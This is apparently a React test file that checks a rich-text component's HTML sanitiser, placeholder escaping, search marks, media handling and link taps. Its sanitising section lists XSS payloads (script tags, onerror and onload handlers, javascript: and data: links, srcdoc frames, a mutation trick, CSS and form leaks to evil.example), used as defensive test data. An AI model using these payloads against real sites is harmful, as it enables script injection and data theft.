/*
 * Renders RichTextItem into the test DOM and checks what reaches the page: sanitised markup,
 * filled-in placeholders, search marks, look, media and taps. Two DOM prototype patches run while
 * the module is evaluated, so they are in place before beforeAll loads the sanitiser that depends
 * on them. A typical test builds its element with item() or RichTextItem.make, takes the host
 * element with shown(), and waits with settle() where later work matters. State outside React (the
 * text scale, the variables, the catalogue texts and the __pwned flag) must be set before the
 * render that reads it.
 */
import { createTestRuntime } from '../../../testing/createTestRuntime';
import { act, cleanup, fireEvent, render } from '@testing-library/react';
import { Profiler } from 'react';
import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { replaceOperations } from '../../../action/fakeContext.testing';
import type { MyPageState } from '../../MyPage';
import { DataManager } from '../../../utils/DataManager';
import { entryOf, Var } from '../../../utils/Var';
import { App } from '../../../values/App';
import { BoxParams } from '../../BoxParams';
import { PageItemParams } from '../../PageItemParams';
import type { PageStateRef } from '../../PageStateRef';
import { RichTextItem, type RichTextItemProps } from './RichTextItem';
import { sanitizerModule } from './richText/sanitize';

/**
 * The flag that hostile markup tries to set; undefined means nothing ran. It is declared with var
 * because a let or const in a global declaration would not become a property of globalThis.
 */
declare global {
  var __pwned: unknown;
}

/**
 * The test DOM answers `nodeName` from Node.prototype's own getter with the empty text (its
 * subclasses override it), and the sanitiser reads it through that getter: dispatch to the
 * node's own class, as browsers effectively do.
 */
function installNodeName(): void {
  // The original getter is taken before the property is redefined. Read afterwards, it would be
  // the replacement itself, and the fallback below would call itself without end.
  const base = Object.getOwnPropertyDescriptor(Node.prototype, 'nodeName')!;
  Object.defineProperty(Node.prototype, 'nodeName', {
    configurable: true,
    get(this: Node): string {
      // The walk goes from the node's own class upwards and stops before Node.prototype, where it
      // would find this very getter and recurse.
      for (let proto = Object.getPrototypeOf(this) as object | null; proto !== null && proto !== Node.prototype; proto = Object.getPrototypeOf(proto) as object | null) {
        const d = Object.getOwnPropertyDescriptor(proto, 'nodeName');
        if (d?.get !== undefined) return d.get.call(this) as string;
      }
      // Reached when no class between the node and Node.prototype has a nodeName getter of its
      // own.
      return base.get!.call(this) as string;
    },
  });
}
installNodeName();

/**
 * The test DOM's node iterator loses its place when the node it stands on is removed, so the
 * sanitiser would skip the rest of a tree. This one keeps its place as browsers do.
 */
function installNodeIterator(): void {
  // Two places are remembered: the node last returned and the node that stood just before it at
  // that moment. The second is what lets the walk go on after the first has been taken out of the
  // tree.
  Document.prototype.createNodeIterator = function (root: Node, whatToShow = 0xffffffff): NodeIterator {
    let ref: Node | null = null;
    let before: Node | null = null;
    const within = (n: Node) => n === root || root.contains(n);
    // The next node in document order: first child, else the next sibling of the node or of its
    // nearest ancestor that has one. The climb stops at the root, so the walk does not run on into
    // whatever follows it.
    const following = (n: Node): Node | null => {
      if (n.firstChild !== null) return n.firstChild;
      for (let c: Node | null = n; c !== null && c !== root; c = c.parentNode) if (c.nextSibling !== null) return c.nextSibling;
      return null;
    };
    // The reverse of the step above: the deepest last descendant of the previous sibling, or the
    // parent when there is no previous sibling. The root has none.
    const preceding = (n: Node): Node | null => {
      if (n === root) return null;
      let p = n.previousSibling;
      if (p === null) return n.parentNode;
      while (p.lastChild !== null) p = p.lastChild;
      return p;
    };
    // With children p, script and b, returning script remembers the last node inside p. If script
    // is then removed, the walk resumes after that node and climbs to b, or to whatever was put in
    // script's place. If both remembered nodes are gone, the walk ends with null.
    const nextNode = (): Node | null => {
      let n: Node | null;
      if (ref === null) n = root;
      else if (within(ref)) n = following(ref);
      else n = before !== null && within(before) ? following(before) : null;
      // Bit nodeType - 1 of the mask selects a node type: an element (1) tests 1, a text (3) tests
      // 4, a comment (8) tests 128. The default mask has all 32 bits set and passes everything.
      while (n !== null && (whatToShow & (1 << (n.nodeType - 1))) === 0) n = following(n);
      if (n !== null) {
        ref = n;
        // Worked out now, while the node is still attached; once removed, it has no siblings or
        // parent to find its place by.
        before = preceding(n);
      }
      return n;
    };
    // Forward walking is all this iterator supports: previousNode gives null and no filter is
    // applied. The cast covers the members of NodeIterator that are left out.
    return { root, whatToShow, filter: null, nextNode, previousNode: () => null, detach: () => undefined } as unknown as NodeIterator;
  };
}
installNodeIterator();

const page: PageStateRef = { page: { pageId: 7, item: null }, direction: 'ltr' };
const itemParams = new PageItemParams({
  boxParams: new BoxParams({ widthType: 'match_parent', heightType: 'wrap_content' }),
  generatedId: '7_rt_1',
  pageState: page,
});

/**
 * The overrides are spread last, so a test can replace the empty HTML and the shared item
 * parameters as well as add props.
 */
function item(over: Partial<RichTextItemProps> = {}) {
  return <RichTextItem itemParams={itemParams} html="" {...over} />;
}

/**
 * The host div that the component's layout effect fills. As that effect runs within render's act,
 * the sanitised nodes can be read as soon as render returns, provided the sanitiser is loaded.
 */
function shown(container: HTMLElement): HTMLElement {
  return container.querySelector<HTMLElement>('[data-rich-text]')!;
}

/**
 * Four zero-delay timer turns inside act give chained promises and timers a chance to run and
 * flush the React updates they cause. One turn would miss work that itself schedules more.
 */
async function settle(): Promise<void> {
  await act(async () => {
    for (let i = 0; i < 4; i++) await new Promise<void>((r) => setTimeout(r, 0));
  });
}

// the sanitiser loads with the first rich text; loaded ahead here, the HTML shows at once
beforeAll(() => sanitizerModule.load());
// The scale has to be 1 before a test renders, because the item reads it once when it mounts; any
// other value would put a font size on the host.
beforeEach(async () => {
  createTestRuntime();
  DataManager.textScale = 1;
  delete globalThis.__pwned;
});

// The scale and the flag are put back here too, so that a test that changed them leaves nothing to
// whatever runs afterwards.
afterEach(() => {
  cleanup();
  DataManager.textScale = 1;
  delete globalThis.__pwned;
});

describe('sanitising', () => {
  // Pairs of test name and HTML. Code in the rows that reports itself sets __pwned on window, or
  // on parent from within a frame. In the disguised link the entity decodes to a tab; URL parsing
  // drops tabs and leading spaces and ignores the scheme's case, so it reads as javascript: all
  // the same.
  const hostile: [string, string][] = [
    ['script', '<p>a</p><script>window.__pwned = 1</script>'],
    ['img onerror', '<img src="https://x/none.png" onerror="window.__pwned = 1">'],
    ['onclick', '<div id="d" onclick="window.__pwned = 1">tap</div>'],
    ['javascript: link', '<a href="javascript:window.__pwned = 1">go</a>'],
    ['disguised javascript: link', '<a href=" JaVa&#x09;Script:window.__pwned = 1">go</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">go</a>'],
    ['data: link', '<a href="data:text/html,<script>window.__pwned = 1</script>">go</a>'],
    ['data: iframe', '<iframe src="data:text/html,<script>parent.__pwned = 1</script>"></iframe>'],
    ['srcdoc iframe', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>'],
    ['svg onload', '<svg onload="window.__pwned = 1"><a xlink:href="javascript:window.__pwned = 1"><text>x</text></a></svg>'],
    ['javascript: image', '<img src="javascript:window.__pwned = 1">'],
    ['style sheet', '<style>body { background: url(https://evil.example/?leak) }</style><p>x</p>'],
    ['form', '<form action="https://evil.example/"><input name="q"><button>send</button></form>'],
    ['mutation trick', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 1">'],
    ['object', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">'],
  ];

  // Checks two things: that firing the likely events sets no flag, and that the remaining tree
  // holds no element or attribute that could run code. The second catches markup that the test DOM
  // itself would not execute.
  it.each(hostile)('%s leaves nothing that runs', async (_name, html) => {
    const { container } = render(item({ html }));
    const root = shown(container);
    for (const el of root.querySelectorAll('*')) {
      el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      // load and error are sent to every element by hand, since these events do not bubble and the
      // test should not depend on a resource being fetched.
      el.dispatchEvent(new Event('load'));
      el.dispatchEvent(new Event('error'));
    }
    await settle();
    expect(globalThis.__pwned).toBeUndefined();
    // A frame without a src is refused as well: that is what would remain of a srcdoc frame if
    // just its attribute were dropped.
    expect(root.querySelector('script, style, form, object, embed, iframe:not([src])')).toBeNull();
    for (const el of root.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name).not.toMatch(/^on/i);
        expect(attr.name).not.toBe('srcdoc');
        expect(attr.value).not.toMatch(/^\s*(java|vb)script:|^\s*data:text/i);
      }
    }
  });

  // The counterpart of the hostile rows: ordinary content must survive. The two frames differ in
  // origin, as the relative address resolves to the app's own, and so they get different sandbox
  // values.
  it('keeps formatting, links, images and frames, the frames sandboxed', () => {
    const html =
      '<p style="color: blue"><b>bold</b> <i>it</i> <u>u</u></p><ul><li>one</li></ul>' +
      '<a href="https://x/a">web</a> <a href="geo:35.7,51.4">map</a> <a href="mailto:a@b.c">mail</a>' +
      '<img src="https://x/i.png"><img src="data:image/png;base64,iVBORw0KGgo=">' +
      '<iframe src="https://www.example.com/embed/1"></iframe><iframe src="/local/frame.html"></iframe>';
    const root = shown(render(item({ html })).container);
    expect(root.querySelector('p')!.style.color).toBe('blue');
    expect(root.querySelectorAll('b, i, u, li')).toHaveLength(4);
    expect([...root.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['https://x/a', 'geo:35.7,51.4', 'mailto:a@b.c']);
    expect(root.querySelectorAll('img')).toHaveLength(2);
    const frames = [...root.querySelectorAll('iframe')];
    // a frame of the app's own origin must not keep it, or its scripts could reach the app
    expect(frames.map((f) => f.getAttribute('sandbox'))).toEqual(['allow-scripts allow-same-origin allow-popups', 'allow-scripts allow-popups']);
  });

  // The last column is the text the style must still contain; null means the style attribute has
  // to be gone altogether, not left empty. A width of 600px stays but gains max-width: 100%, while
  // 20000px and 300% are dropped.
  it.each([
    ['a link over the whole app', '<a href="https://x/" style="position: fixed; inset: 0; z-index: 2147483647; color: red">x</a>', 'color: red'],
    ['sides and stacking', '<div style="position:absolute;top:0;left:0;right:0;bottom:0;z-index:9">x</div>', null],
    ['sticky', '<div style="position: sticky; top: 0">x</div>', null],
    ['the viewport\'s sizes', '<div style="width: 100vw; min-height: 100dvh; height: 50vh">x</div>', null],
    ['huge sizes', '<div style="height: 1e21px; min-width: 20000px; width: 300%; padding-top: 1e9px">x</div>', null],
    ['huge text', '<p style="font-size: 4294967296px; line-height: 1e21">x</p>', null],
    ['a width held to the item', '<div style="width: 600px">x</div>', 'width: 600px; max-width: 100%;'],
    ['sizes within the item', '<p style="width: 50%; height: 200px; margin: 8px; font-size: 18px">x</p>', 'width: 50%; height: 200px; margin: 8px; font-size: 18px;'],
  ])('styles: %s keep only what stays in the item', (_name, html, kept) => {
    const root = shown(render(item({ html })).container);
    const el = root.firstElementChild!;
    const style = el.getAttribute('style');
    // A missing attribute reads as null, hence the empty text. The pattern runs over the whole
    // style, so one leftover declaration fails the row even when the kept part is right.
    expect(style ?? '').not.toMatch(/position|inset|top|left|right|bottom|z-index|v[wh]|1e|20000|300%|4294967296/);
    if (kept === null) expect(style).toBeNull();
    else expect(style).toContain(kept);
  });

  // The second image shows that the value decides: 120 and 80 stay, while 100000 and the exponent
  // form 1e9 go.
  it('drops width and height attributes past what a screen can show', () => {
    const html = '<img src="https://x/a.png" width="100000" height="1e9"><img src="https://x/b.png" width="120" height="80">';
    const [big, small] = shown(render(item({ html })).container).querySelectorAll('img');
    expect([big.getAttribute('width'), big.getAttribute('height')]).toEqual([null, null]);
    expect([small.getAttribute('width'), small.getAttribute('height')]).toEqual(['120', '80']);
  });

  // The whole element must go, not just its src. What is accepted depends on the element: a data:
  // image is kept in an img by the formatting test above, but refused here as a frame's source.
  it('drops images and frames whose source is refused', () => {
    const html = '<img src="file:///etc/passwd"><img src="data:text/html,x"><iframe src="data:image/png,x"></iframe><iframe src="file:///x"></iframe>';
    const root = shown(render(item({ html })).container);
    expect(root.querySelectorAll('img, iframe')).toHaveLength(0);
  });
});

describe('placeholders', () => {
  // The value goes into both a text and a quoted attribute. It holds double quotes itself, so
  // without escaping it would end the title early and add attributes of its own. Once escaped, the
  // parser turns it back into the same characters as plain text.
  it('fills values in as text, never as markup', async () => {
    Var.localVars.set('v', entryOf('<img src="https://x/y" onerror="window.__pwned = 1"><b>bold</b>'));
    const root = shown(render(item({ html: '<p title="{{v}}">say {{v}}</p>' })).container);
    await settle();
    const p = root.querySelector('p')!;
    expect(p.children).toHaveLength(0);
    expect(p.textContent).toBe('say <img src="https://x/y" onerror="window.__pwned = 1"><b>bold</b>');
    expect(p.getAttribute('title')).toBe('<img src="https://x/y" onerror="window.__pwned = 1"><b>bold</b>');
    expect(globalThis.__pwned).toBeUndefined();
  });

  it('draws again only when its filled-in text changed', async () => {
    Var.localVars.set('user', entryOf({ name: 'Sara' }));
    // The Profiler reports each commit of the tree below it, so this counts drawings rather than
    // changes of text.
    let renders = 0;
    const { container } = render(
      <Profiler id="rt" onRender={() => renders++}>
        {item({ html: '<p>Hello <b>{{ user.name }}</b></p>' })}
      </Profiler>,
    );
    await settle();
    expect(shown(container).textContent).toBe('Hello Sara');
    // Taken after settling, so that commits belonging to the first display are not counted against
    // the changes below.
    const start = renders;

    // announced, but the text stays the same
    act(() => App.d.fireEvent('setVar', { varName: 'user.age', rootName: 'user', value: 3 }));
    await settle();
    expect(renders).toBe(start);

    await act(async () => {
      await Var.setVar('user.name', 'Ali');
    });
    await settle();
    expect(shown(container).textContent).toBe('Hello Ali');
    // Exactly one commit: the new text rebuilds the nodes in a memo, and the layout effect puts
    // them into the host without setting any state.
    expect(renders).toBe(start + 1);
  });

  it('gives its filled-in and plain texts for its page', () => {
    Var.localVars.set('n', entryOf('<5>'));
    const props = { itemParams, html: '<p>n={{n}}</p>' };
    // The two numbers are the character codes of the angle brackets. getText keeps them escaped
    // because its result is HTML; getPlainText parses that HTML, which decodes them again.
    expect(RichTextItem.getText(props)).toBe('<p>n=&#60;5&#62;</p>');
    expect(RichTextItem.getPlainText(props)).toBe('n=<5>');
  });
});

describe('search highlight', () => {
  it('marks the words in the text and leaves tags and attributes alone', () => {
    const html = "cat category <a href='https://x/cat' title='cat'>go</a> Cat";
    const root = shown(render(item({ html, search: 'cat' })).container);
    const marks = [...root.querySelectorAll('b')];
    // The source has no b element, so those found are the marks: the word "cat" and the first
    // three letters of "category". "Cat" at the end is not marked, so case counts.
    expect(marks.map((b) => [b.textContent, b.style.color])).toEqual([
      ['cat', 'red'],
      ['cat', 'red'],
    ]);
    const a = root.querySelector('a')!;
    expect([a.getAttribute('href'), a.getAttribute('title'), a.textContent]).toEqual(['https://x/cat', 'cat', 'go']);
    expect(root.textContent).toBe('cat category go Cat');
  });

  it.each([
    ['no search', null],
    ['empty search', ''],
  ])('%s marks nothing', (_name, search) => {
    const root = shown(render(item({ html: 'cat', search })).container);
    expect(root.innerHTML).toBe('cat');
  });

  // The parser has already decoded the entities when the search runs, so the words are compared
  // with the text as read. The mark must hold them as text and create no i element.
  it('marks words that look like markup as text', () => {
    const root = shown(render(item({ html: 'a &lt;i&gt; b', search: '<i>' })).container);
    expect(root.querySelector('i')).toBeNull();
    expect(root.querySelector('b')!.textContent).toBe('<i>');
  });
});

describe('look', () => {
  // make turns a missing au into false, and false is what removes the underline. With au true the
  // link's style is left untouched, which reads as an empty text.
  it.each([
    ['a builder element without au', { p: { h: '<a href="https://x/">l</a>' } }, 'none'],
    ['a builder element with au', { p: { h: '<a href="https://x/">l</a>', au: true } }, ''],
  ])('%s', (_name, element, decoration) => {
    const root = shown(render(RichTextItem.make(element, itemParams, null)).container);
    expect(root.querySelector('a')!.style.textDecoration).toBe(decoration);
  });

  // Without the prop the choice is null, not false, so the underline stays. This is where direct
  // use differs from make.
  it('keeps the underline when built directly without a choice', () => {
    const root = shown(render(item({ html: '<a href="https://x/">l</a>' })).container);
    expect(root.querySelector('a')!.style.textDecoration).toBe('');
  });

  // Mounted at 2, the item keeps 200% although the app's scale is 3 by the next render. Stopping
  // the scale makes the factor 1, and then no font size is written at all.
  it('takes the app text scale once, unless stopped', () => {
    DataManager.textScale = 2;
    const { container, rerender } = render(item({ html: 'x' }));
    DataManager.textScale = 3;
    rerender(item({ html: 'y' }));
    expect(shown(container).style.fontSize).toBe('200%');
    rerender(item({ html: 'y', stopTextScale: true }));
    expect(shown(container).style.fontSize).toBe('');
  });

  it.each([
    [true, 'text'],
    [false, 'none'],
    [null, 'none'],
  ])('selectable %s gives user-select %s', (selectable, value) => {
    expect(shown(render(item({ html: 'x', selectable })).container).style.userSelect).toBe(value);
  });
});

describe('texts by id', () => {
  it('shows nothing for an id without a text', () => {
    const root = shown(render(RichTextItem.make({ p: { h: 25 } }, itemParams, null)).container);
    expect(root.innerHTML).toBe('');
  });

  it('shows the catalogue text of an id', () => {
    // Stored before the render, because the item looks the id up while rendering.
    App.d.texts.set(25, '<b>stored</b>');
    const root = shown(render(RichTextItem.make({ p: { h: 25 } }, itemParams, null)).container);
    expect(root.querySelector('b')!.textContent).toBe('stored');
  });
});

describe('media', () => {
  // The last column is the address handed to the video item. The element's own src wins; otherwise
  // the first source child with a non-empty one is used, which is why the empty one is passed
  // over. A refused address counts as none.
  it.each([
    ['video with a child source', '<video poster="https://x/p.jpg"><source src=""><source src="https://x/v.mp4"></video>', 'https://x/v.mp4'],
    ['video with its own source', '<video src="https://x/own.mp4"><source src="https://x/v.mp4"></video>', 'https://x/own.mp4'],
    ['video without any', '<video></video>', ''],
    ['video with a refused source', '<video src="javascript:alert(1)"></video>', ''],
  ])('%s becomes a video item showing its cover', (_name, html, source) => {
    const root = shown(render(item({ html: '<p>before</p>' + html })).container);
    expect(root.querySelector('video, audio')).toBeNull();
    const video = root.querySelector<HTMLElement>('[data-rich-media="video"] [data-video-item]')!;
    expect(video.getAttribute('data-video-src')).toBe(source);
    expect(video.querySelector('[data-video-cover] [data-video-control="cover-play"]')).not.toBeNull();
  });

  it('audio becomes its player, full width, rounded on dark', async () => {
    const root = shown(render(item({ html: '<p>before</p><video src="https://x/v"></video><audio src="https://x/a.mp3"></audio>' })).container);
    expect(root.querySelector('video, audio')).toBeNull();
    const videoFrame = root.querySelector<HTMLElement>('[data-rich-media="video"] > *')!;
    // Accepts the ratio both as a bare number and with "/ 1" after it, as the computed value may
    // be written either way.
    expect(getComputedStyle(videoFrame).aspectRatio).toMatch(/^1\.618( \/ 1)?$/);
    // The player may appear after the first render. Throwing makes waitFor try again until it is
    // found or the time runs out.
    const player = await vi.waitFor(() => {
      const found = root.querySelector<HTMLElement>('[data-rich-media="audio"] [data-rich-audio] [data-audio-item]');
      if (found === null) throw new Error('no player yet');
      return found;
    });
    const frame = root.querySelector<HTMLElement>('[data-rich-audio]')!;
    expect([frame.style.width, frame.style.borderRadius]).toEqual(['100%', '8px']);
    expect(player.style.background).toBe('rgba(0, 0, 0, 0.8)');
  });
});

describe('taps', () => {
  const linkState = { search: null } as unknown as MyPageState;

  it('hands a link to the link opener and never follows it', () => {
    // The replacement has to return a promise, because the component calls catch on the result.
    const openLink = replaceOperations({ openLink: async () => undefined }).openLink;
    const root = shown(render(item({ html: '<p>see <a href="https://x/page?q=1"><i>here</i></a></p>', linkState })).container);
    // Built by hand so that defaultPrevented can be read afterwards. It must bubble to reach
    // React's listener, and be cancelable or preventDefault would have no effect.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    root.querySelector('i')!.dispatchEvent(click);
    expect(openLink).toHaveBeenCalledExactlyOnceWith('https://x/page?q=1', { state: linkState });
    expect(click.defaultPrevented).toBe(true);
  });

  it('opens a tapped image in the viewer with sharing', () => {
    const openImage = replaceOperations({ openImage: async () => undefined }).openImage;
    const openLink = replaceOperations({ openLink: async () => undefined }).openLink;
    const root = shown(render(item({ html: '<img src="https://x/i.png">' })).container);
    fireEvent.click(root.querySelector('img')!);
    expect(openImage).toHaveBeenCalledExactlyOnceWith(true, 'https://x/i.png');
    // openLink is replaced as well, so that this can show that an image outside a link does not go
    // the link's way.
    expect(openLink).not.toHaveBeenCalled();
  });

  // The last column is the address expected at the opener, or null when nothing may be opened. In
  // the drawing the click lands on the text element, and the link around it is found from there.
  it.each([
    ['an image map area', '<img src="https://x/i.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,10,10" href="https://x/area"></map>', 'area', 'https://x/area'],
    ['an area whose address was refused', '<map name="m"><area href="about:blank"></map><map><area href="javascript:void 0"></map>', 'area', null],
    ['a link in a drawing', '<svg><a href="https://x/svg"><text>t</text></a></svg>', 'text', 'https://x/svg'],
  ])('%s is never followed by the browser', (_name, html, selector, opened) => {
    const openLink = replaceOperations({ openLink: async () => undefined }).openLink;
    const root = shown(render(item({ html })).container);
    for (const el of root.querySelectorAll(selector)) {
      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
      el.dispatchEvent(click);
      expect(click.defaultPrevented).toBe(true);
      // A middle click arrives as auxclick, which has a handler of its own. That handler stops the
      // browser but opens nothing, so one opening is expected below although two events were sent.
      const aux = new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 });
      el.dispatchEvent(aux);
      expect(aux.defaultPrevented).toBe(true);
    }
    if (opened === null) expect(openLink).not.toHaveBeenCalled();
    else expect(openLink).toHaveBeenCalledExactlyOnceWith(opened, { state: null });
  });

  // The refused address is gone from the link, so the tap finds no href and ends after stopping
  // the browser.
  it('does nothing for a link whose address was refused', () => {
    const openLink = replaceOperations({ openLink: async () => undefined }).openLink;
    const root = shown(render(item({ html: '<a href="javascript:void 0">x</a>' })).container);
    fireEvent.click(root.querySelector('a')!);
    expect(openLink).not.toHaveBeenCalled();
  });
});
